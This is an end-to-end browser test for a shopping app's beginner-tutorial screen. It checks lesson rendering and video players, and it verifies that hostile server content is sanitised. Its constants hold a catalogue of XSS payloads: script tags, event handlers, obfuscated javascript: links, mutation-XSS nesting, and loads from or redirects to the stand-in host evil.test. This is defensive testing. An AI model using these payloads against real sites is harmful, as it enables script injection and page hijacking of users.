// The beginner tutorial as a logged-in user meets it: from the featured tab's picture to the
// lessons, their formatted bodies, a player only where a lesson has a video, links that open a
// window of their own. Then the server's texts turn hostile, and nothing in them runs.
import { beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { createSession } from '../server/src/tables/sessions'
import { phone } from './browser'
import { journey } from './journey'
import { demoUserId, returningUser, screen, stack, topIs, type Velmora } from './helpers'

const j = journey()
let userId: number

const TUTORIAL = screen('pages/xsjiaocheng/xsjiaocheng')
/** What a body may keep, written out here so that widening the sanitiser's list fails this journey. */
const BODY_TAGS = ['p', 'br', 'span', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'ul', 'ol', 'li', 'strong', 'b', 'em', 'i', 'u', 's', 'blockquote', 'code', 'pre', 'a', 'img']
const LESSON = `${TUTORIAL} .tutorial__lesson`


interface Lesson {
  id: number
  title: string
  content: string
  url: string
  textarea: string
}
const lessons = () => j.server.db.prepare('SELECT id, title, content, url, textarea FROM lessons ORDER BY sort, id').all() as Lesson[]

beforeAll(() => {
  userId = demoUserId(j.server)
})

/**
 * A phone logged in as the demo user, on the home screen, that records what must never happen:
 * a dialog, a request to any other host, a page error.
 */
async function home() {
  const { context, page } = await phone(j.browser)
  const ours = new URL(j.server.url).host
  const dialogs: string[] = []
  const foreign: string[] = []
  const errors: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  context.on('request', (r) => {
    const url = new URL(r.url())
    if (url.protocol !== 'data:' && url.host !== ours) foreign.push(r.url())
  })
  page.on('pageerror', (e) => errors.push(e.message))
  await returningUser(page, createSession(j.server.db, userId))
  await page.goto(j.server.url)
  await page.locator('.jing-xuan').waitFor()
  return { context, page, dialogs, foreign, errors }
}

/** The lessons of the table, drawn: as many as there are rows, the last one's body in place. */
async function drawn(page: Page, count: number) {
  await page.locator(LESSON).nth(count - 1).waitFor()
  expect(await page.locator(LESSON).count()).toBe(count)
}

describe('the beginner tutorial in the browser', () => {
  it('the featured picture opens the course: formatted bodies, a player only for a video, never playing', async () => {
    const { context, page, dialogs, foreign, errors } = await home()
    await page.locator('.jing-xuan img[alt="新手教程"]').click()
    await topIs(page, 'pages/xsjiaocheng/xsjiaocheng')
    const rows = lessons()
    await drawn(page, rows.length)
    expect(await page.locator(`${TUTORIAL} .title-bar__text`).innerText()).toBe('新手教程')

    expect(await page.locator(`${TUTORIAL} .tutorial__title`).allInnerTexts()).toEqual(rows.map((r) => r.title))
    expect(await page.locator(`${TUTORIAL} .tutorial__content`).allInnerTexts()).toEqual(rows.map((r) => r.content))
    const first = page.locator(LESSON).first()
    expect(await first.locator('.tutorial__body h3').first().innerText()).toBe('三步领到大额券')
    expect(await first.locator('.tutorial__body ol > li').count()).toBe(3)
    expect(await first.locator('.tutorial__body strong').first().innerText()).toBe('首页')
    // the picture comes from the server and keeps to the column
    const picture = first.locator('.tutorial__body img')
    await page.waitForFunction((el) => (el as HTMLImageElement | null)?.complete && (el as HTMLImageElement).naturalWidth > 0, await picture.elementHandle())
    const [img, column] = await Promise.all([picture.boundingBox(), first.locator('.tutorial__body').boundingBox()])
    expect(img!.width).toBeLessThanOrEqual(column!.width + 0.5)

    // a player exactly where a lesson has a video, loaded as far as its first frame, not playing
    for (const [i, row] of rows.entries()) expect(await page.locator(LESSON).nth(i).locator('video').count()).toBe(row.url ? 1 : 0)
    const players = page.locator(`${TUTORIAL} video`)
    expect(await players.count()).toBeGreaterThan(0)
    for (const player of await players.elementHandles()) {
      await page.waitForFunction((v) => (v as HTMLVideoElement).readyState >= 1 || (v as HTMLVideoElement).error !== null, player)
      expect(
        await player.evaluate((v: HTMLVideoElement) => ({ error: v.error?.code ?? null, paused: v.paused, autoplay: v.autoplay, controls: v.controls, inline: v.playsInline, time: v.currentTime })),
      ).toEqual({ error: null, paused: true, autoplay: false, controls: true, inline: true, time: 0 })
      expect(await player.evaluate((v: HTMLVideoElement) => v.duration)).toBeGreaterThan(5)
    }
    await page.screenshot({ path: 'e2e/.out/tutorial.png' })

    // a link in a body opens a window of its own: the app stays where it was
    const link = page.locator(`${TUTORIAL} .tutorial__body a`, { hasText: '联系导师' })
    await link.scrollIntoViewIfNeeded()
    const [popup] = await Promise.all([context.waitForEvent('page'), link.click()])
    await popup.waitForLoadState()
    expect(popup.url()).toBe(`${j.server.url}web/about/lxds.html`)
    expect(await popup.evaluate(() => window.opener)).toBeNull()
    await popup.close()
    expect((await stack(page)).at(-1)).toBe('pages/xsjiaocheng/xsjiaocheng')
    expect([dialogs, foreign, errors]).toEqual([[], [], []])
  })

  it('hostile lessons: nothing runs, nothing leaves for another host, and the screen still draws', async () => {
    const { page, dialogs, foreign, errors } = await home()
    await page.evaluate(() => (window as unknown as { velmora: Velmora }).velmora.nav.openPage('pages/xsjiaocheng/xsjiaocheng'))
    const rows = lessons()
    await drawn(page, rows.length)

    // the server's texts turn hostile; the screen shows them again on its next show
    const update = j.server.db.prepare('UPDATE lessons SET title = ?, content = ?, url = ?, textarea = ? WHERE id = ?')
    HOSTILE_BODIES.forEach((body, i) => {
      const row = rows[i % rows.length]
      update.run(HOSTILE_TEXTS[i % HOSTILE_TEXTS.length], HOSTILE_TEXTS[(i + 1) % HOSTILE_TEXTS.length], HOSTILE_URLS[i % HOSTILE_URLS.length], body, row.id)
    })
    await page.evaluate(() => (window as unknown as { velmora: Velmora }).velmora.nav.goBack())
    await topIs(page, 'pages/shop/shop')
    await page.locator('.jing-xuan img[alt="新手教程"]').click()
    await topIs(page, 'pages/xsjiaocheng/xsjiaocheng')
    const hostile = lessons()
    await page.locator(`${TUTORIAL} .tutorial__title`, { hasText: hostile[0].title }).first().waitFor()
    await drawn(page, hostile.length)

    // titles and texts are shown as the markup they are
    expect(await page.locator(`${TUTORIAL} .tutorial__title`).evaluateAll((els) => els.map((e) => e.textContent))).toEqual(hostile.map((r) => r.title))
    expect(await page.locator(`${TUTORIAL} .tutorial__content`).evaluateAll((els) => els.map((e) => e.textContent))).toEqual(hostile.map((r) => r.content))
    expect(await page.locator(`${TUTORIAL} .tutorial__title *, ${TUTORIAL} .tutorial__content *`).count()).toBe(0)
    // the server answers every stored address under itself, so each player loads from there
    const players = await page.locator(`${TUTORIAL} video`).evaluateAll((els) => els.map((e) => e.getAttribute('src')!))
    expect(players).toHaveLength(hostile.filter((r) => r.url !== '').length)
    expect(players.filter((src) => !src.startsWith(j.server.url))).toEqual([])

    // the bodies keep only the allowed elements, with no style, class, id, name or handler
    const kept = await page.locator(`${TUTORIAL} .tutorial__body *`).evaluateAll((els) =>
      els.map((e) => ({ tag: e.localName, attributes: e.getAttributeNames().filter((a) => !['href', 'src', 'alt', 'target', 'rel'].includes(a)) })),
    )
    expect(kept.map((k) => k.tag).filter((tag) => !BODY_TAGS.includes(tag))).toEqual([])
    expect(kept.flatMap((k) => k.attributes)).toEqual([])
    const hrefs = await page.locator(`${TUTORIAL} .tutorial__body a[href]`).evaluateAll((els) => els.map((e) => e.getAttribute('href')!))
    expect(hrefs.filter((href) => !href.startsWith(j.server.url) && !href.startsWith('mailto:'))).toEqual([])

    // the links that are left go nowhere, or to a window of their own
    for (const a of await page.locator(`${TUTORIAL} .tutorial__body a:not([href])`).elementHandles()) await a.click()
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))))

    expect(await page.evaluate(() => (window as unknown as { pwned?: unknown }).pwned)).toBeUndefined()
    expect([dialogs, foreign, errors]).toEqual([[], [], []])
    expect(await stack(page)).toEqual(['pages/shop/shop', 'pages/xsjiaocheng/xsjiaocheng'])
    // nothing covers the screen: the middle of it is still the course
    expect(await page.evaluate((s) => document.elementFromPoint(187, 400)?.closest(s) !== null, TUTORIAL)).toBe(true)
    expect(await page.locator(`${TUTORIAL} .title-bar__text`).isVisible()).toBe(true)
    await page.screenshot({ path: 'e2e/.out/tutorial-hostile.png' })
  })
})

/** Markup in the plain-text fields: it must show as these very characters. */
const HOSTILE_TEXTS = [
  `<img src=x onerror="window.pwned='title';alert('title')">`,
  `<script>window.pwned='content'</script><b>粗体</b>`,
  `<a href="javascript:alert('content')">点我</a> & "引号"`,
]

/** One real clip, none, then addresses that must not leave the server or run. */
const HOSTILE_URLS = ['web/course/lesson1.mp4', '', `javascript:window.pwned='url'`, '//evil.test/v.mp4', 'data:video/mp4;base64,AAAA']

/** Bodies that try every way of running script, leaving for another host or covering the screen. */
const HOSTILE_BODIES = [
  [
    `<p>脚本<script>window.pwned='script';alert('script')</script></p>`,
    `<SCRIPT SRC=http://evil.test/x.js></SCRIPT>`,
    `<img src=x onerror="window.pwned='onerror';alert('onerror')">`,
    `<details open ontoggle="window.pwned='toggle';alert('toggle')">d</details>`,
    `<video src=x onerror="window.pwned='video'"></video><audio src=x onerror="window.pwned='audio'"></audio>`,
  ],
  [
    `<a href="JaVaScRiPt:window.pwned='mixed';alert('mixed')">大小写</a>`,
    `<a href="&#106;&#x61;vascript&colon;window.pwned='entities'">实体</a>`,
    `<a href=" java&#9;script:window.pwned='whitespace'">空白</a>`,
    `<a href="data:text/html,<script>alert('data')</script>">数据</a>`,
    `<a href="//evil.test/">外站</a><a href="mailto:help@velmora.test">邮件</a>`,
  ],
  [
    `<svg onload="window.pwned='svg'"><script>window.pwned='svg-script'</script><image href="http://evil.test/i.png"/></svg>`,
    `<iframe srcdoc="<script>parent.pwned='srcdoc';parent.alert('srcdoc')</script>"></iframe>`,
    `<iframe src="http://evil.test/"></iframe><object data="http://evil.test/o"></object><embed src="http://evil.test/e">`,
    `<math><mtext><table><mglyph><style><img src=x onerror="window.pwned='math'"></style></mglyph></table></mtext></math>`,
    `<noscript><p title="</noscript><img src=x onerror=window.pwned='noscript'>"></noscript>`,
  ],
  [
    `<style>body{display:none}</style>`,
    `<p style="position:fixed;inset:0;z-index:99999;background:red">盖住</p>`,
    `<p class="van-overlay">遮罩</p>`,
    `<img src="//evil.test/p.png"><img src="/img/placeholder/100/100/x.svg" srcset="http://evil.test/a.png 2x">`,
    `<p>残缺 <b>粗 <i>斜`,
  ],
  [
    `<form action="http://evil.test/"><input name="q" autofocus onfocus="window.pwned='focus'"><button>提交</button></form>`,
    `<base href="http://evil.test/">`,
    `<meta http-equiv="refresh" content="0;url=http://evil.test/">`,
    `<link rel="stylesheet" href="http://evil.test/s.css">`,
    `<h1 id="velmora">名字</h1><p name="location">覆盖</p>`,
  ],
].map((parts) => parts.join(''))
